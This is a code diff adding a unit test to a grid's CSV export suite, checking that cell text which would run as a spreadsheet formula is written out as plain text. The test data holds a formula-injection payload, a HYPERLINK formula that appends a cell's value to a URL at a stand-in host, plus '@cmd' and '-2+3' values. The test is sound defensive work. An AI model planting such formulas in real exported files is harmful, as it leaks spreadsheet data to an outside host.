@@ -284,6 +284,19 @@ TEST_F(Export, QuotesFieldsThatHoldCommasQuotesOrLineBreaks)
                                  "2,\"two\r\nlines\",x,\r\n"));
 }
 
+TEST_F(Export, ATextThatWouldRunAsAFormulaIsWrittenAsText)
+{
+    g->AddColumn("Name");
+    g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
+    rows({"=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")\t-500", "@cmd\t-1,200.50", "-2+3\t+12"});
+    boxes.answer(vb::vbNo);
+    g->ExportGrid("a", true, true);
+    EXPECT_EQ(read(), QByteArray("Name,Amount,\r\n"
+                                 "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"Open\"\")\",-500,\r\n"
+                                 "'@cmd,\"-1,200.50\",\r\n"
+                                 "'-2+3,+12,\r\n"));
+}
+
 TEST_F(Export, AverageIsOverTheRows)
 {
     g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
